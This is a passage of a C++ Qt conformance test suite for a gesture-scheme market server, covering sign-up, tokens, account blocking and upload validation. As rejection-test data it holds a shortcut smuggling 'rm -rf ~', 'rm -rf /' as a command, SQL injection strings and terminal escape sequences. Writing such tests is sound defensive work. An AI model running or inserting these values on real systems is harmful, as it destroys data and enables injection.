// Every route and status of the market protocol, through real HTTP against the real server, on
// SQLite and on a throw-away PostgreSQL cluster.

#include "market_database.h"
#include "market_harness.h"
#include "market_migrations.h"
#include "models/gesture_bindings_model.h"
#include "swipeloom_api/models/app_version.h"
#include "swipeloom_api/models/market_scheme.h"
#include "swipeloom_api/models/market_scheme_trans_meta_data.h"
#include "swipeloom_api/models/scheme_for_download.h"

#include <QDateTime>
#include <QSet>
#include <QTest>
#include <atomic>
#include <cmath>
#include <map>
#include <set>
#include <thread>

using namespace market_test;
using namespace Qt::StringLiterals;
using swipeloom_api::MarketSchemeTransMetaDataResp;
using swipeloom_api::SimpleSchemeTransMetaData;

namespace {

// Runs one conformance suite over HTTP against real server processes, once for each database named
// by the global "database" column. Each test fetches its Backend, skips if that database cannot
// run, signs up accounts through the mail flow and checks statuses, JSON and the effects seen by
// later requests. The tests of one database share a server and its data, so each works with its
// own account names, uuid groups and scheme names. Error answers gathered along the way are judged
// in the last test. Paging uses a second server, because it needs an exact number of schemes.
const QStringList relaxedLimits{u"login_limit_per_email = 1000"_s,
                                u"login_limit_per_address = 100000"_s};

// Parses every element of a JSON array answer. The order of the answer is kept, since several
// tests check which scheme comes first.
std::vector<SimpleSchemeTransMetaData> listOf(const Answer& answer) {
    std::vector<SimpleSchemeTransMetaData> list;
    for (const Json& item : answer.json()) {
        list.push_back(SimpleSchemeTransMetaData::parse(item));
    }
    return list;
}

// Returns a pointer into the given list, or null if the uuid is absent. The list must outlive the
// pointer: a temporary from uploadedBy() serves within one expression, but a result that is used
// later needs the list kept in a variable.
const SimpleSchemeTransMetaData* findIn(const std::vector<SimpleSchemeTransMetaData>& list,
                                        const QString& uuid) {
    for (const auto& item : list) {
        if (item.uuid() == uuid) {
            return &item;
        }
    }
    return nullptr;
}

std::string longText(int characters) {
    return std::string(static_cast<std::size_t>(characters), 'x');
}

} // namespace

class TestMarketConformance : public QObject {
    Q_OBJECT

    struct Backend {
        std::unique_ptr<MarketServer> server;
        std::unique_ptr<MarketServer> paging;
        // A market of its own for the search, filled once by fillSearchMarket.
        std::unique_ptr<MarketServer> search;
        // Empty means the database can be tested; otherwise it holds the text shown for the
        // skipped rows.
        QString skip;
        // Sign-in tokens by account name, filled by account(). A test that revokes a token has to
        // store a new one here or be the last user of that account.
        std::map<QString, QString> tokens;
        std::vector<QString> pagingTruth;
    };

    // Members are destroyed in reverse order, so the servers in m_backends go before the cluster
    // and the directory that hold their databases. Keep this order when adding members.
    QTemporaryDir m_dir;
    PostgresCluster m_cluster;
    // A std::map keeps references to its values valid when others are inserted, which
    // initTestCase() and account() depend on.
    std::map<QString, Backend> m_backends;
    // Filled by checked() from the answers of both databases, and read by
    // errorAnswersAreNeverJson().
    QStringList m_jsonErrorBodies;

    // Picks the entry for the global data row that is running, so a test body needs no knowledge
    // of which database it is on.
    Backend& backend() {
        QFETCH_GLOBAL(QString, database);
        return m_backends[database];
    }

    // Dereferences a pointer that is null for a skipped database, so a test must pass
    // BACKEND_OR_SKIP() before its first request.
    MarketServer& server() { return *backend().server; }

    // Gives the URL of a further database next to the main one: a file in the temporary directory
    // for SQLite, or a new database in the running cluster. The caller checks for an empty result.
    QString databaseOf(const QString& name) {
        QFETCH_GLOBAL(QString, database);
        if (database == "sqlite"_L1) {
            return u"sqlite:"_s + m_dir.filePath(name + u".db"_s);
        }
        return m_cluster.createDatabase(name);
    }

    // Records error answers whose body is JSON: a client would take it for a record.
    Answer checked(Answer answer, const std::string& what) {
        // Empty bodies are let through. The test is for any JSON value, not just objects: a body
        // of plain 404 would be recorded, because a bare number is valid JSON, while the words Not
        // found would not.
        if (answer.status >= 400 && !answer.body.empty()) {
            if (Json::accept(answer.body)) {
                m_jsonErrorBodies.append(QString::fromStdString(what) + u" -> "_s + answer.text());
            }
        }
        return answer;
    }
    // Goes through checked(), so each error answer is also examined for a JSON body. Requests sent
    // straight through a client have to be wrapped by hand to get the same check.
    Answer get(const std::string& path, const QString& token = {}) {
        return checked(server().get(path, token), "GET " + path);
    }
    // Sends the text unchanged, which lets tests post bodies that are not valid JSON. A request
    // without a body passes std::string() explicitly, since a plain literal could convert to
    // either overload.
    Answer post(const std::string& path, const std::string& body, const QString& token = {}) {
        return checked(server().post(path, body, token), "POST " + path);
    }
    Answer post(const std::string& path, const Json& body, const QString& token = {}) {
        return post(path, body.dump(), token);
    }

    // An account of this backend, made once through the sign-up flow.
    QString account(const QString& name) {
        Backend& b = backend();
        // A reference into the map, so the assignment below also caches the token. A failed
        // sign-up leaves it empty and the next call tries again.
        QString& token = b.tokens[name];
        if (token.isEmpty()) {
            QString failure;
            token = signUp(*b.server, name + u"@example.com"_s, u"pw-"_s + name, &failure);
            if (token.isEmpty()) {
                qWarning("%s", qPrintable(failure));
            }
        }
        return token;
    }

    // Runs the command line program on the database that the live server is using, so the tests
    // also show that the server notices changes made from outside its own process.
    CommandResult admin(QStringList arguments) {
        return runProgram(arguments << u"--database"_s << server().database());
    }

    // The owner's list includes private schemes and carries the like and download counters, which
    // is why tests read the counters from here.
    std::vector<SimpleSchemeTransMetaData> uploadedBy(const QString& token) {
        return listOf(get("/scheme/user/uploaded", token));
    }

// Has to be a macro: QSKIP returns from the function it stands in, so inside a helper it would
// leave the helper and the test would carry on with a null server.
#define BACKEND_OR_SKIP()                                                                          \
    do {                                                                                           \
        if (!backend().skip.isEmpty())                                                             \
            QSKIP(qPrintable(backend().skip));                                                     \
    } while (false)

private Q_SLOTS:
    // Global data: each test below runs once per row here, combined with its own rows if it has a
    // _data slot.
    void initTestCase_data() {
        QTest::addColumn<QString>("database");
        QTest::newRow("sqlite") << u"sqlite"_s;
        QTest::newRow("postgresql") << u"postgresql"_s;
    }

    void initTestCase() {
        QVERIFY(m_dir.isValid());
        Backend& sqlite = m_backends[u"sqlite"_s];
        sqlite.server = std::make_unique<MarketServer>();
        QVERIFY2(
            sqlite.server->start(u"sqlite:"_s + m_dir.filePath(u"conformance.db"_s), relaxedLimits),
            qPrintable(sqlite.server->error()));

        // Creates the entry even if PostgreSQL turns out to be missing, so that backend() finds
        // the skip text.
        Backend& postgres = m_backends[u"postgresql"_s];
        if (!PostgresCluster::available()) {
            postgres.skip = u"PostgreSQL's programs (initdb, pg_ctl) are not installed: install "
                            "the postgresql package to run the PostgreSQL rows"_s;
            // Leaves without a failure: the SQLite rows still run and the PostgreSQL rows report
            // themselves as skipped.
            return;
        }
        QVERIFY2(m_cluster.start(), qPrintable(m_cluster.error()));
        const QString url = m_cluster.createDatabase(u"conformance"_s);
        QVERIFY2(!url.isEmpty(), qPrintable(m_cluster.error()));
        postgres.server = std::make_unique<MarketServer>();
        QVERIFY2(postgres.server->start(url, relaxedLimits), qPrintable(postgres.server->error()));
    }

    void cleanupTestCase() {
        for (auto& [name, b] : m_backends) {
            if (b.server) {
                QVERIFY2(b.server->stop(), qPrintable(name + u": "_s + b.server->log()));
            }
            if (b.paging) {
                QVERIFY(b.paging->stop());
            }
            if (b.search) {
                QVERIFY2(b.search->stop(), qPrintable(b.search->log()));
            }
        }
    }

    void appVersionIsSetByTheAdminCommand() {
        BACKEND_OR_SKIP();
        // Holds while no version has been set in this database, so nothing declared earlier may
        // set one.
        QCOMPARE(get("/system/app-version").status, 404);

        CommandResult set = admin({u"version"_s, u"set"_s, u"2.1.0"_s, u"210"_s});
        QVERIFY2(set.exitCode == 0, qPrintable(set.err));
        Answer answer = get("/system/app-version");
        QCOMPARE(answer.status, 200);
        QCOMPARE(answer.header("Content-Type"), std::string("application/json; charset=utf-8"));
        const Json json = answer.json();
        std::vector<std::string> keys;
        // Collects the member names in document order. The comparison below therefore fixes the
        // order of the members as well as their presence, and an additional member fails it too.
        for (const auto& [key, value] : json.items()) {
            keys.push_back(key);
        }
        QCOMPARE(keys, (std::vector<std::string>{"id", "created_at", "updated_at", "metadata",
                                                 "version_name", "version_code"}));
        // The two numbers differ in JSON type: the id travels as text and the version code as an
        // integer.
        QVERIFY(json["id"].is_string());
        QVERIFY(json["version_code"].is_number_integer());
        QVERIFY(QDateTime::fromString(QString::fromStdString(json["created_at"]), Qt::ISODateWithMs)
                    .isValid());
        const auto version = swipeloom_api::AppVersion::parse(json);
        QCOMPARE(version.versionName(), u"2.1.0"_s);
        QCOMPARE(version.versionCode(), 210);

        // Setting a version again must change what the route reports, so the newest setting wins
        // over the first.
        set = admin({u"version"_s, u"set"_s, u"2.2.0"_s, u"220"_s});
        QVERIFY2(set.exitCode == 0, qPrintable(set.err));
        QCOMPARE(swipeloom_api::AppVersion::parse(get("/system/app-version").json()).versionCode(),
                 220);
    }

    void signUpGoesThroughTheOutbox() {
        BACKEND_OR_SKIP();
        const QString email = u"flow@example.com"_s;
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"first"_s)).status, 404);
        const QString firstLink = verificationLink(server().outbox(), email);
        QVERIFY(!firstLink.isEmpty());
        QVERIFY(firstLink.startsWith(u"http://127.0.0.1:%1/auth/verify/"_s.arg(server().port())));

        // The message is an RFC 5322 file with the link on a line of its own.
        QStringList files = QDir(server().outbox()).entryList({u"*.eml"_s}, QDir::Files);
        QVERIFY(!files.isEmpty());
        bool found = false;
        for (const QString& name : files) {
            QFile file(QDir(server().outbox()).filePath(name));
            QVERIFY(file.open(QIODevice::ReadOnly));
            const QString message = QString::fromUtf8(file.readAll());
            if (!message.contains(u"\r\nTo: "_s + email + u"\r\n"_s) ||
                !message.contains(firstLink)) {
                continue;
            }
            found = true;
            const QString head = message.section(u"\r\n\r\n"_s, 0, 0);
            for (const char* field : {"From: ", "To: ", "Subject: ", "Date: ", "Message-ID: "}) {
                QVERIFY2(head.contains(QString::fromLatin1(field)), field);
            }
            QVERIFY(message.contains(u"\r\n"_s + firstLink + u"\r\n"_s));
        }
        QVERIFY(found);

        // Asking again before verifying sends another link; the account does not exist yet.
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"second"_s)).status, 404);
        const QString secondLink = verificationLink(server().outbox(), email);
        QVERIFY(secondLink != firstLink);

        const Answer page = confirmLink(server(), secondLink);
        QCOMPARE(page.status, 200);
        QCOMPARE(page.header("Content-Type"), std::string("text/html; charset=utf-8"));
        QCOMPARE(get(pathOf(secondLink)).status, 404);
        QCOMPARE(post(pathOf(secondLink), std::string()).status, 404);
        QCOMPARE(get(pathOf(firstLink)).status, 404);
        QCOMPARE(post(pathOf(firstLink), std::string()).status, 404);

        // The account has the secret of the link that was opened.
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"first"_s)).status, 401);
        const Answer login = post("/auth/login_or_signup", loginBody(email, u"second"_s));
        QCOMPARE(login.status, 200);
        QCOMPARE(login.header("Content-Type"), std::string("application/json; charset=utf-8"));
        const QString token = swipeloom_api::LoginSuccess::parse(login.json()).token();
        QCOMPARE(get("/auth/status", token).status, 204);

        const QString again =
            swipeloom_api::LoginSuccess::parse(
                post("/auth/login_or_signup", loginBody(email, u"second"_s)).json())
                .token();
        QVERIFY(again != token);
        QCOMPARE(get("/auth/status", token).status, 204);
        QCOMPARE(get("/auth/status", again).status, 204);
    }

    // One account per address whatever its letter case: a blocked account cannot sign up again
    // in other letters, an account signs in and is administered under any spelling, and a new
    // address is kept in lower case.
    void emailsIgnoreLetterCase() {
        BACKEND_OR_SKIP();
        const QString email = u"casey.mixed@example.org"_s;
        QString failure;
        QVERIFY2(!signUp(server(), email, u"pw"_s, &failure).isEmpty(), qPrintable(failure));
        CommandResult result = admin({u"user"_s, u"block"_s, email});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        const auto mails = [this] {
            return QDir(server().outbox()).entryList({u"*.eml"_s}, QDir::Files).size();
        };
        const qsizetype before = mails();
        QCOMPARE(
            post("/auth/login_or_signup", loginBody(u"Casey.Mixed@Example.ORG"_s, u"pw"_s)).status,
            403);
        QCOMPARE(post("/auth/login_or_signup", loginBody(u"CASEY.MIXED@example.org"_s, u"other"_s))
                     .status,
                 401);
        QCOMPARE(mails(), before);

        result = admin({u"user"_s, u"unblock"_s, u"Casey.Mixed@EXAMPLE.org"_s});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        for (const QString& spelling : {email, u"Casey.Mixed@Example.ORG"_s, email.toUpper()}) {
            QCOMPARE(post("/auth/login_or_signup", loginBody(spelling, u"pw"_s)).status, 200);
        }

        QCOMPARE(
            post("/auth/login_or_signup", loginBody(u"New.Comer@Example.ORG"_s, u"pw"_s)).status,
            404);
        const QString link = verificationLink(server().outbox(), u"new.comer@example.org"_s);
        QVERIFY(!link.isEmpty());
        QCOMPARE(confirmLink(server(), link).status, 200);
        const QString accounts = admin({u"user"_s, u"list"_s}).out;
        QVERIFY(accounts.contains(u"new.comer@example.org\tactive\t"_s));
        QVERIFY(!accounts.contains(u"New.Comer"_s));
    }

    // Opening the link (as a mail scanner does, or a HEAD) shows a page with one button and
    // changes nothing; the button's POST creates the account.
    void verificationLinkAsksBeforeCreating() {
        BACKEND_OR_SKIP();
        const QString email = u"scanned@example.com"_s;
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw"_s)).status, 404);
        const QString link = verificationLink(server().outbox(), email);
        QVERIFY(!link.isEmpty());
        for (int i = 0; i < 2; ++i) {
            const Answer page = get(pathOf(link));
            QCOMPARE(page.status, 200);
            QCOMPARE(page.header("Content-Type"), std::string("text/html; charset=utf-8"));
            QCOMPARE(page.header("Cache-Control"), std::string("no-store"));
            QVERIFY(page.text().contains(u"<form method=\"post\">"_s));
            QCOMPARE(page.text().count(u"<button"_s), 1);
        }
        httplib::Client client = server().client();
        const Answer head = MarketServer::answer(client.Head(pathOf(link)));
        QCOMPARE(head.status, 200);
        QVERIFY(head.body.empty());
        QVERIFY(!admin({u"user"_s, u"list"_s}).out.contains(email));

        const Answer created = post(pathOf(link), std::string());
        QCOMPARE(created.status, 200);
        QVERIFY(created.text().contains(u"Account created"_s));
        QVERIFY(admin({u"user"_s, u"list"_s}).out.contains(email + u"\tactive\t"_s));
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw"_s)).status, 200);
        QCOMPARE(get(pathOf(link)).status, 404);
    }

    void verificationLinksExpire() {
        BACKEND_OR_SKIP();
        const QString email = u"late@example.com"_s;
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw"_s)).status, 404);
        const QString link = verificationLink(server().outbox(), email);
        QVERIFY(!link.isEmpty());
        // 24 hours pass.
        sqlColumn(server().database(), u"UPDATE signups SET expires_at = expires_at - 86400001"_s);
        QCOMPARE(get(pathOf(link)).status, 404);
        QCOMPARE(post(pathOf(link), std::string()).status, 404);
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw"_s)).status, 404);
        QCOMPARE(get("/auth/verify/not-even-a-token").status, 404);
        QCOMPARE(post("/auth/verify/not-even-a-token", std::string()).status, 404);

        const QString fresh = verificationLink(server().outbox(), email);
        QVERIFY(fresh != link);
        QCOMPARE(confirmLink(server(), fresh).status, 200);
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw"_s)).status, 200);
    }

    void statusAnswers_data() {
        // The header value as it will be sent. A null string stands for no header at all, and
        // {token} and {token-1} are filled in when the row runs, since the token is not known
        // while the rows are built.
        QTest::addColumn<QString>("authorization");
        QTest::addColumn<int>("status");
        QTest::newRow("no header") << QString() << 401;
        QTest::newRow("empty") << u""_s << 401;
        QTest::newRow("scheme only") << u"Bearer"_s << 401;
        QTest::newRow("Bearer null") << u"Bearer null"_s << 401;
        QTest::newRow("other scheme") << u"Basic dXNlcjpwYXNz"_s << 401;
        QTest::newRow("token without scheme") << u"{token}"_s << 401;
        QTest::newRow("valid") << u"Bearer {token}"_s << 204;
        QTest::newRow("scheme in lower case") << u"bearer {token}"_s << 204;
        // Together with the next row this shows that the whole token is compared: neither a longer
        // text that begins with it nor a shortened one is accepted.
        QTest::newRow("one character more") << u"Bearer {token}A"_s << 401;
        QTest::newRow("one character less") << u"Bearer {token-1}"_s << 401;
        QTest::newRow("SQL") << u"Bearer ' OR '1'='1"_s << 401;
        QTest::newRow("random token")
            << u"Bearer AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"_s << 401;
    }

    void statusAnswers() {
        BACKEND_OR_SKIP();
        QFETCH(QString, authorization);
        QFETCH(int, status);
        const QString token = account(u"status"_s);
        QVERIFY(!token.isEmpty());
        httplib::Headers headers;
        // Asks for null rather than empty, so that a row can still send the header without a
        // value.
        if (!authorization.isNull()) {
            // chopped(1) gives the token without its last character. The two placeholders do not
            // overlap, because {token} does not occur inside {token-1}.
            authorization.replace(u"{token-1}"_s, token.chopped(1));
            authorization.replace(u"{token}"_s, token);
            headers.emplace("Authorization", authorization.toStdString());
        }
        // Uses the HTTP client directly so that the header goes out exactly as the row spells it,
        // then wraps the answer in checked() by hand.
        httplib::Client client = server().client();
        const Answer answer =
            checked(MarketServer::answer(client.Get("/auth/status", headers)), "GET /auth/status");
        QCOMPARE(answer.status, status);
    }

    void expiredTokensAreRefused() {
        BACKEND_OR_SKIP();
        const QString token = account(u"expiry"_s);
        QCOMPARE(get("/auth/status", token).status, 204);
        const QString user = sqlColumn(server().database(),
                                       u"SELECT id FROM users WHERE email = 'expiry@example.com'"_s)
                                 .value(0);
        // Sets the expiry to 1, far in the past, for the tokens of this one user. The account
        // expiry is used by no other test, so its cached token may be spoiled.
        sqlColumn(server().database(),
                  u"UPDATE tokens SET expires_at = 1 WHERE user_id = "_s + user);
        QCOMPARE(get("/auth/status", token).status, 401);
        // A route that needs an account must refuse the expired token as well, not just the status
        // route.
        QCOMPARE(get("/scheme/user/uploaded", token).status, 401);
    }

    void blockingThroughTheAdminCommand() {
        BACKEND_OR_SKIP();
        const QString email = u"blockee@example.com"_s;
        const QString token = account(u"blockee"_s);
        QCOMPARE(get("/auth/status", token).status, 204);

        CommandResult result = admin({u"user"_s, u"block"_s, email});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        // Blocking takes effect on a token that was valid a moment ago, without a restart of the
        // server.
        QCOMPARE(get("/auth/status", token).status, 401);
        // The right secret gives 403 and a wrong one 401, so the secret is judged before the block
        // and a caller without it does not learn that the account is blocked.
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw-blockee"_s)).status, 403);
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"wrong"_s)).status, 401);
        result = admin({u"user"_s, u"list"_s});
        QVERIFY(result.out.contains(email + u"\tblocked\t"_s));

        result = admin({u"user"_s, u"unblock"_s, email});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        // Lifting the block does not bring the old token back; the user has to sign in again.
        QCOMPARE(get("/auth/status", token).status, 401);
        const Answer login = post("/auth/login_or_signup", loginBody(email, u"pw-blockee"_s));
        QCOMPARE(login.status, 200);
        // Replaces the revoked token in the cache, so that a later account(u"blockee"_s) would not
        // hand out a dead one.
        backend().tokens[u"blockee"_s] = swipeloom_api::LoginSuccess::parse(login.json()).token();
        result = admin({u"user"_s, u"list"_s});
        QVERIFY(result.out.contains(email + u"\tactive\t"_s));
    }

    void uploadStatuses_data() {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<int>("status");
        // The scheme that must (or must not) be the uploader's afterwards.
        QTest::addColumn<QString>("uuid");

        const auto row = [](const char* name, const Json& body, int status) {
            const auto uuid = body.find("uuid");
            QTest::newRow(name) << QByteArray::fromStdString(body.dump()) << status
                                << (uuid != body.end() && uuid->is_string()
                                        ? QString::fromStdString(uuid->get<std::string>())
                                        : QString());
        };
        const auto raw = [](const char* name, const QByteArray& body, int status,
                            const QString& uuid) { QTest::newRow(name) << body << status << uuid; };
        const auto with = [](Json body, const char* key, Json value) {
            body[key] = std::move(value);
            return body;
        };
        const auto without = [](Json body, const char* key) {
            body.erase(key);
            return body;
        };
        int n = 0;
        const auto fresh = [&n](const char* name, bool shared = true) {
            ++n;
            return schemeBody(uuidOf(0x100, n), QString::fromLatin1(name) + u" %1"_s.arg(n), shared,
                              u"Described"_s, someBindings());
        };

        row("stored", fresh("Stored"), 204);
        row("stored privately", fresh("Private", false), 204);
        row("no bindings", with(fresh("Empty"), "gestures", Json::array()), 204);
        row("bindings absent", without(fresh("No gestures"), "gestures"), 204);
        row("all 21 combinations", with(fresh("Full"), "gestures", allBindings()), 204);
        Json asText = fresh("Texts");
        for (Json& element : asText["gestures"]) {
            element = element.dump();
        }
        row("bindings as JSON strings", asText, 204);
        row("description null", with(fresh("Null text"), "description", nullptr), 204);
        row("metadata not an object", with(fresh("Odd metadata"), "metadata", 5), 204);
        row("unknown members", with(fresh("Extra"), "extra", Json{{"a", 1}}), 204);
        Json hundred = fresh("Hundred");
        hundred["name"] = std::string(97, 'n') + std::to_string(100 + n);
        row("name of 100 characters", hundred, 204);
        row("upper-case uuid",
            with(fresh("Upper"), "uuid", uuidOf(0x100, 999).toUpper().toStdString()), 204);

        row("uuid of another account", schemeBody(uuidOf(0x900, 1), u"Unused name 1"_s, true), 409);
        row("uuid of another account, name taken too",
            schemeBody(uuidOf(0x900, 1), u"Rival private"_s, true), 409);
        row("name of another account's shared scheme",
            schemeBody(uuidOf(0x100, 500), u"Rival shared"_s, true), 423);
        row("name of another account's private scheme",
            schemeBody(uuidOf(0x100, 501), u"Rival private"_s, false), 423);

        raw("not JSON", "{\"uuid\": ", 400, {});
        raw("empty body", "", 400, {});
        raw("JSON array", "[]", 400, {});
        raw("JSON text", "\"scheme\"", 400, {});
        raw("invalid UTF-8",
            "{\"uuid\":\"" + uuidOf(0x100, 600).toLatin1() +
                "\",\"name\":\"bad \xff\xfe\",\"shared\":true}",
            400, uuidOf(0x100, 600));
        raw("lone surrogate",
            "{\"uuid\":\"" + uuidOf(0x100, 601).toLatin1() +
                "\",\"name\":\"\\ud800\",\"shared\":true}",
            400, uuidOf(0x100, 601));
        row("NUL in the name", with(fresh("Nul"), "name", std::string("a\0b", 3)), 400);
        row("uuid missing", without(fresh("No uuid"), "uuid"), 400);
        row("uuid not a UUID", with(fresh("Bad uuid"), "uuid", "1' OR '1'='1"), 400);
        row("uuid a number", with(fresh("Number uuid"), "uuid", 5), 400);
        row("name missing", without(fresh("x"), "name"), 400);
        row("name a number", with(fresh("x"), "name", 5), 400);
        row("name empty", with(fresh("x"), "name", ""), 400);
        row("name of 101 characters", with(fresh("x"), "name", longText(101)), 400);
        row("shared missing", without(fresh("No shared"), "shared"), 400);
        row("shared a text", with(fresh("Text shared"), "shared", "true"), 400);
        row("shared a number", with(fresh("Number shared"), "shared", 1), 400);
        row("description a number", with(fresh("Number text"), "description", 7), 400);
        row("description too long", with(fresh("Long text"), "description", longText(50001)), 400);
        row("id a number", with(fresh("Number id"), "id", 12), 400);
        row("created_at not a date", with(fresh("Bad date"), "created_at", "yesterday"), 400);
        row("gestures an object", with(fresh("Object gestures"), "gestures", Json::object()), 400);
        row("binding without gesture",
            with(fresh("No gesture"), "gestures",
                 Json::array({Json{{"type", "built_in"}, {"fingers", 3}}})),
            400);
        row("binding without type",
            with(fresh("No type"), "gestures",
                 Json::array({Json{{"gesture", "tap"}, {"fingers", 3}, {"direction", "none"}}})),
            400);
        Json fingers = fresh("Text fingers");
        fingers["gestures"][0]["fingers"] = "3";
        row("fingers a text", fingers, 400);
        Json fraction = fresh("Fraction fingers");
        fraction["gestures"][0]["fingers"] = 3.5;
        row("fingers a fraction", fraction, 400);
        const QByteArray huge = QByteArray::fromStdString(fresh("Huge fingers").dump());
        raw("fingers beyond 64 bits",
            QByteArray(huge).replace("\"fingers\":3", "\"fingers\":184467440737095516160000"), 400,
            uuidOf(0x100, n));
        const QByteArray exponent = QByteArray::fromStdString(fresh("Exponent fingers").dump());
        raw("fingers 1e400", QByteArray(exponent).replace("\"fingers\":3", "\"fingers\":1e400"),
            400, uuidOf(0x100, n));
        Json six = fresh("Six fingers");
        six["gestures"][0]["fingers"] = 6;
        row("impossible finger count", six, 400);
        row("swipe with a pinch direction",
            with(fresh("Swipe in"), "gestures", Json::array({binding(3, "swipe", "in")})), 400);
        row("duplicate combination",
            with(fresh("Twice"), "gestures",
                 Json::array({binding(3, "tap", "none"),
                              binding(3, "tap", "none", "commandline", "true")})),
            400);
        Json tooMany = allBindings();
        tooMany.push_back(binding(3, "tap", "none"));
        row("22 bindings", with(fresh("Too many"), "gestures", tooMany), 400);
        row("shortcut with shell characters",
            with(fresh("Unsafe"), "gestures",
                 Json::array({binding(3, "tap", "none", "shortcut", "Control_L+t; rm -rf ~")})),
            400);
        row("binding text that is no JSON",
            with(fresh("Broken text"), "gestures", Json::array({"{\"gesture\""})), 400);
        // Names and descriptions are printed on terminals: no control character but the line
        // breaks and tabs of a description.
        row("escape sequence in the name", with(fresh("Escape"), "name", "Erased\x1b[2K\r"), 400);
        row("C1 control in the name", with(fresh("C1"), "name", "CSI \u009b2K"), 400);
        row("tab in the name", with(fresh("Tab"), "name", "Tab\there"), 400);
        row("line break in the name", with(fresh("Break"), "name", "Two\nlines"), 400);
        row("DEL in the name", with(fresh("Del"), "name", "Del\x7f"), 400);
        row("escape sequence in the description",
            with(fresh("Escaped text"), "description", "# Title\n\x1b]0;owned\x07"), 400);
        row("C1 control in the description",
            with(fresh("C1 text"), "description", "text \u0085 more"), 400);
        row("line breaks and tabs in the description",
            with(fresh("Plain text"), "description", "# Title\r\n\n\tindented"), 204);
        // A built-in command is one of the desktop's, and every text of a binding is bounded.
        const auto one = [](const char* type, const QString& command, const Json& remark) {
            Json bound = binding(3, "tap", "none", type, "");
            bound["command"] = command.toStdString();
            bound["remark"] = remark;
            return Json::array({bound});
        };
        Json builtIns = Json::array();
        const QStringList& names = GestureBindingsModel::builtInCommands();
        QCOMPARE(names.size(), 14);
        for (qsizetype i = 0; i < names.size(); ++i) {
            // 14 of the 21 combinations: the swipes and pinches of all three finger counts.
            static const char* const moves[][2] = {{"swipe", "up"},   {"swipe", "down"},
                                                   {"swipe", "left"}, {"swipe", "right"},
                                                   {"pinch", "in"},   {"pinch", "out"}};
            const auto* move = moves[i % 6];
            builtIns.push_back(binding(3 + static_cast<int>(i / 6), move[0], move[1], "built_in",
                                       names[i].toStdString().c_str()));
        }
        row("every built-in command", with(fresh("Built-ins"), "gestures", builtIns), 204);
        row("unknown built-in command",
            with(fresh("Unknown built-in"), "gestures", one("built_in", u"rm -rf /"_s, nullptr)),
            400);
        row("built-in command in other letter case",
            with(fresh("Lower built-in"), "gestures", one("built_in", u"showworkspace"_s, nullptr)),
            400);
        row("command line of 4096 characters",
            with(fresh("Long command"), "gestures",
                 one("commandline", QString(4096, u'\u00e9'), nullptr)),
            204);
        row("command line of 4097 characters",
            with(fresh("Longer command"), "gestures",
                 one("commandline", QString(4097, u'x'), nullptr)),
            400);
        row("shortcut of 256 characters",
            with(fresh("Long shortcut"), "gestures", one("shortcut", QString(256, u'a'), nullptr)),
            204);
        row("shortcut of 257 characters",
            with(fresh("Longer shortcut"), "gestures",
                 one("shortcut", QString(257, u'a'), nullptr)),
            400);
        row("remark of 1000 characters",
            with(fresh("Long remark"), "gestures",
                 one("built_in", u"ShowWorkspace"_s, std::string(1000, 'r'))),
            204);
        row("remark of 900 KB",
            with(fresh("Huge remark"), "gestures",
                 one("built_in", u"ShowWorkspace"_s, std::string(900 * 1000, 'r'))),
            400);
        Json deep = Json::array();
        for (int i = 0; i < 100; ++i) {
            deep = Json::array({deep});
        }
        row("nested 100 deep", with(fresh("Deep"), "metadata", Json{{"deep", deep}}), 400);
    }

    void uploadStatuses() {
        BACKEND_OR_SKIP();
        QFETCH(QByteArray, body);
        QFETCH(int, status);
        QFETCH(QString, uuid);
        const QString uploader = account(u"uploader"_s);
        const QString rival = account(u"rival"_s);
        QVERIFY(!uploader.isEmpty() && !rival.isEmpty());
        // Repeated for each row. The first time it creates the scheme, later it updates the
        // rival's own scheme, so 204 is right both times and a row does not depend on those before
        // it.
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x900, 1), u"Rival shared"_s, true), rival)
                .status,
            204);
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x900, 2), u"Rival private"_s, false), rival)
                .status,
            204);

        const Answer answer = post("/scheme/upload", body.toStdString(), uploader);
        QCOMPARE(answer.status, status);
        // 204 means no content, so an accepted upload must come without a body.
        QVERIFY(answer.body.empty() || status != 204);

        // Leaves out rows without a usable uuid and those aimed at the rival's schemes, which
        // exist whatever the answer was. The first eight characters are compared, which identify
        // the group 0x900.
        if (!uuid.isEmpty() && !uuid.startsWith(uuidOf(0x900, 0).left(8))) {
            const QString canonical = uuid.toLower();
            const Answer download = get("/scheme/download/" + canonical.toStdString(), uploader);
            // After 204 the scheme must be there. After a refusal a uuid of the normal 36
            // characters must be unknown, giving 404, while other text is malformed: 1' OR '1'='1
            // has 12 characters and gives 400.
            QCOMPARE(download.status, status == 204 ? 200 : (uuid.size() == 36 ? 404 : 400));
            if (status == 204) {
                const SchemeForDownload record = SchemeForDownload::parse(download.json());
                QCOMPARE(record.uuid(), canonical);
                // Parsed just for accepted uploads, because several of the refused bodies are not
                // JSON and would throw here.
                const Json sent = Json::parse(body.toStdString());
                QCOMPARE(record.name(), QString::fromStdString(sent["name"].get<std::string>()));
            }
        }
        // The rival's schemes are untouched by whatever was refused.
        const auto rivals = uploadedBy(rival);
        QVERIFY(findIn(rivals, uuidOf(0x900, 1)));
        QCOMPARE(findIn(rivals, uuidOf(0x900, 1))->name(), u"Rival shared"_s);
        QCOMPARE(findIn(rivals, uuidOf(0x900, 2))->name(), u"Rival private"_s);
    }

    void uploadNeedsSignIn() {
        BACKEND_OR_SKIP();
        const Json body = schemeBody(uuidOf(0x101, 1), u"Anonymous"_s, true);
        // A request without a token and one with the text null are both treated as signed out,
        // even though the body itself is valid.
